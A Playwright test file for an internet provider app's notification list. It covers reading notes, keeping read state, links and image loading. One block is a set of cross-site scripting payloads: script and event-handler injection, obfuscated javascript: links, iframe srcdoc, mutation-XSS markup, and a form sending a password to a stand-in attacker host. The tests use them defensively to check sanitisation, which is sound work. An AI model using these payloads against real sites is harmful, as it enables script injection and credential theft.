import type { Page } from '@playwright/test';
import { BUILT_SANDBOX, expect, shot, test } from './fixtures';
import { push, recordLaunches, signIn, signInAgain, type NoteData } from './frame_steps';

// The sign-in asks for a push token, which the browser gives only with notifications allowed.
test.use({ permissions: ['notifications'] });

// João has no campaigns, so no dialog covers the frame after signing in.
const JOAO = { document: '39053344705', password: 'joao1234' };

const MANUTENCAO: NoteData = {
  title: 'Manutenção programada',
  brief: 'Sua conexão pode oscilar na madrugada de sábado.',
  content:
    '<p>Das <b>2h às 4h</b> faremos melhorias na rede.</p><ul><li>Centro</li><li>Cambuí</li></ul>',
};
const FATURA: NoteData = {
  title: 'Fatura disponível',
  brief: 'A fatura de março já pode ser paga.',
  content: '<p>Pague pelo app.</p>',
};

async function openNotes(page: Page) {
  await page.getByRole('banner').getByRole('button', { name: 'Notificações' }).click();
  await expect(page.getByRole('button', { name: 'Voltar' })).toBeVisible();
}

/** The entries of the list, top to bottom, by the names a screen reader reads. */
function entries(page: Page) {
  return page.getByRole('list', { name: 'Notificações' }).getByRole('listitem').getByRole('button');
}

/** The list reads these entries, top to bottom; unread ones say so. */
async function expectEntries(page: Page, expected: string[]) {
  await expect(entries(page)).toHaveCount(expected.length);
  for (const [i, name] of expected.entries()) {
    await expect(entries(page).nth(i)).toHaveAccessibleName(name);
  }
}

test('with no notes the list says so', async ({ page, sandbox }) => {
  await signIn(page, sandbox, 'orvalen', JOAO.document, JOAO.password);
  await openNotes(page);
  await expect(page.getByText('Nenhum resultado encontrado')).toBeVisible();
  await expect(entries(page)).toHaveCount(0);
});

test('a push that arrives while the list is shown is drawn at the top', async ({
  page,
  sandbox,
}) => {
  await signIn(page, sandbox, 'orvalen', JOAO.document, JOAO.password);
  await push(sandbox, JOAO.document, [MANUTENCAO]);
  await openNotes(page);
  await expect(entries(page)).toHaveText([/Manutenção programada/]);

  await push(sandbox, JOAO.document, [FATURA]);
  await expect(entries(page)).toHaveCount(2);
  await expect(entries(page).first()).toContainText('Fatura disponível');
  await expect(entries(page).first()).toContainText('A fatura de março já pode ser paga.');
  await expect(entries(page).first()).toContainText(/\d{2}\/\d{2}\/\d{4} \d{2}:\d{2}:\d{2}/);
  await expect(page.getByRole('separator')).toHaveCount(2);
  await shot(page, 'notes-list');
});

test('reading a note marks it read, and the read state survives a restart', async ({
  page,
  sandbox,
}) => {
  await signIn(page, sandbox, 'orvalen', JOAO.document, JOAO.password);
  await push(sandbox, JOAO.document, [MANUTENCAO, FATURA]);
  const count = page.getByRole('banner').getByText(/^\d+$/);
  await expect(count).toHaveText('2');
  await openNotes(page);
  await expectEntries(page, ['Fatura disponível (não lida)', 'Manutenção programada (não lida)']);

  await entries(page).nth(1).click();
  await expect(page.getByRole('heading', { name: 'Manutenção programada' })).toBeVisible();
  await expect(page.getByText('2h às 4h')).toBeVisible();
  await expect(page.getByText('Cambuí')).toBeVisible();
  await shot(page, 'note-read');
  await page.getByRole('button', { name: 'Voltar' }).last().click();
  await expectEntries(page, ['Fatura disponível (não lida)', 'Manutenção programada']);
  await shot(page, 'notes-one-read');
  // the reading page may still be leaving: wait until only the list's back button is left
  await expect(page.getByRole('button', { name: 'Voltar' })).toHaveCount(1);
  await page.getByRole('button', { name: 'Voltar' }).click();
  await expect(count).toHaveText('1');

  // A new run of the app: the login, then the same list from the phone's database.
  await page.goto('/');
  await signInAgain(page, JOAO.document, JOAO.password);
  await expect(count).toHaveText('1');
  await openNotes(page);
  await expectEntries(page, ['Fatura disponível (não lida)', 'Manutenção programada']);
});

test('the side menu opens the list too', async ({ page, sandbox }) => {
  await signIn(page, sandbox, 'orvalen', JOAO.document, JOAO.password);
  await push(sandbox, JOAO.document, [FATURA]);
  await page.getByRole('button', { name: 'Menu' }).click();
  await page
    .getByRole('navigation', { name: 'Menu lateral' })
    .getByRole('button', { name: 'Notificações' })
    .click();
  await expect(entries(page)).toHaveText([/Fatura disponível/]);
});

test('a long title shows two lines and a long brief four', async ({ page, sandbox }) => {
  await signIn(page, sandbox, 'orvalen', JOAO.document, JOAO.password);
  const long = (word: string) => Array.from({ length: 60 }, () => word).join(' ');
  await push(sandbox, JOAO.document, [
    { title: long('Título'), brief: long('resumo'), content: '<p>x</p>' },
  ]);
  await openNotes(page);
  const item = entries(page).first();
  await expect(item).toBeVisible();
  const lines = await item.evaluate((button) => {
    const count = (el: Element) => {
      const style = getComputedStyle(el);
      return Math.round(el.getBoundingClientRect().height / parseFloat(style.lineHeight));
    };
    const [title, brief] = Array.from(button.querySelectorAll('div > div'));
    return { title: count(title!), brief: count(brief!) };
  });
  expect(lines).toEqual({ title: 2, brief: 4 });
  await shot(page, 'notes-long');
});

// `shows`: a harmless piece of the content that is still drawn (none when the payload swallows it).
const XSS: Array<{ kind: string; content: string; shows: string | null }> = [
  {
    kind: 'scripts and event handlers',
    content:
      '<p>Olá</p><script>window.__xss = "script"</script>' +
      '<img src="x" onerror="window.__xss = \'img\'">' +
      '<svg onload="window.__xss = \'svg\'"><circle r="4"></circle></svg>' +
      '<details open ontoggle="window.__xss = \'details\'">d</details>' +
      '<p onclick="window.__xss = \'click\'">toque aqui</p>',
    shows: 'Olá',
  },
  {
    kind: 'javascript: and data: links',
    content:
      '<a href="javascript:window.__xss = \'link\'">clique aqui</a> ' +
      '<a href=" JaVa&#x0A;ScRiPt:window.__xss = \'link2\'">ou aqui</a> ' +
      '<a href="data:text/html,&lt;script&gt;opener.__xss=1&lt;/script&gt;">e aqui</a>',
    shows: 'clique aqui',
  },
  {
    kind: 'frames, forms and embedded objects',
    content:
      '<iframe src="javascript:parent.__xss = \'frame\'"></iframe>' +
      '<iframe srcdoc="&lt;script&gt;parent.__xss = \'srcdoc\'&lt;/script&gt;"></iframe>' +
      '<form action="https://evil.example/roubar"><input name="senha"><button>Enviar</button></form>' +
      '<object data="data:text/html,x"></object><embed src="data:text/html,x">' +
      '<p>depois</p>',
    shows: 'depois',
  },
  {
    kind: 'markup that mutates when parsed again',
    content:
      '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss = \'mxss\'">' +
      '<noscript><p title="</noscript><img src=x onerror=window.__xss=\'noscript\'>"></noscript>' +
      '<p>fim</p>',
    shows: null,
  },
];

for (const x of XSS) {
  test(`a note with ${x.kind} runs and loads none of it`, async ({ page, sandbox }) => {
    const dialogs: string[] = [];
    page.on('dialog', (d) => {
      dialogs.push(d.message());
      void d.dismiss();
    });
    const launched = await recordLaunches(page);
    await signIn(page, sandbox, 'orvalen', JOAO.document, JOAO.password);
    await push(sandbox, JOAO.document, [{ title: 'Promoção', brief: 'Veja', content: x.content }]);
    await openNotes(page);
    await entries(page).first().click();
    await expect(page.getByRole('heading', { name: 'Promoção' })).toBeVisible();
    const body = page.locator('article');
    await expect(page.getByLabel('Carregando conteúdo')).toHaveCount(0);
    if (x.shows) await expect(body.getByText(x.shows)).toBeVisible();

    // Every link that is left is tapped, as a curious customer would.
    for (const link of await body.getByText(/aqui/).all()) await link.click();
    await page.waitForTimeout(500);

    expect(await page.evaluate(() => (window as unknown as { __xss?: unknown }).__xss)).toBe(
      undefined,
    );
    expect(dialogs).toEqual([]);
    expect(await launched()).toEqual([]);
    expect(page.url()).toMatch(/\/notes\/\d+$/);
    const left = await body.evaluate((root) => {
      const found: string[] = [];
      for (const el of Array.from(root.querySelectorAll('*'))) {
        const tag = el.tagName.toLowerCase();
        if (['script', 'iframe', 'form', 'input', 'object', 'embed', 'style'].includes(tag))
          found.push(tag);
        for (const a of Array.from(el.attributes)) {
          if (a.name.startsWith('on')) found.push(`${tag}[${a.name}]`);
          if (/^(javascript|data):/i.test(a.value.replace(/\s+/g, '')))
            found.push(`${tag}[${a.name}]`);
        }
      }
      return found;
    });
    expect(left).toEqual([]);
  });
}

test('an ordinary link of a note opens outside the app', async ({ page, sandbox }) => {
  const launched = await recordLaunches(page);
  await signIn(page, sandbox, 'orvalen', JOAO.document, JOAO.password);
  await push(sandbox, JOAO.document, [
    {
      title: 'Nova oferta',
      brief: 'Veja',
      content:
        '<p>Saiba mais <a href="https://orvalen.example/oferta" target="_self">no site</a>.</p>',
    },
  ]);
  await openNotes(page);
  await entries(page).first().click();
  const popup = page.waitForEvent('popup');
  await page.getByRole('link', { name: 'no site' }).click();
  await popup;
  await expect.poll(launched).toEqual(['https://orvalen.example/oferta']);
  // The app itself stays where it was.
  expect(page.url()).toMatch(/\/notes\/\d+$/);
  await expect(page.getByRole('heading', { name: 'Nova oferta' })).toBeVisible();
});

test("a note shows pictures only from the provider's own hosts, and sends them no referrer", async ({
  page,
  sandbox,
}) => {
  const elsewhere: string[] = [];
  page.on('request', (r) => {
    if (r.url().includes('tracker.example')) elsewhere.push(r.url());
  });
  await signIn(page, sandbox, 'orvalen', JOAO.document, JOAO.password);
  await push(sandbox, JOAO.document, [
    {
      title: 'Com figuras',
      brief: 'Veja',
      content:
        `<p>Logo: <img src="${BUILT_SANDBOX}/images/orvalen-logo.png" alt="logo do provedor"></p>` +
        '<p>Pixel: <img src="https://tracker.example/px.gif?u=7" alt="rastreio" width="1"></p>',
    },
  ]);
  await openNotes(page);
  await entries(page).first().click();
  const logo = page.getByRole('img', { name: 'logo do provedor' });
  await expect(logo).toBeVisible();
  await expect(logo).toHaveAttribute('referrerpolicy', 'no-referrer');
  // The third party's picture leaves its alternative text and is never asked for.
  await expect(page.getByRole('img', { name: 'rastreio' })).toHaveCount(0);
  await expect(page.getByText('Pixel: rastreio')).toBeVisible();
  expect(elsewhere).toEqual([]);
});
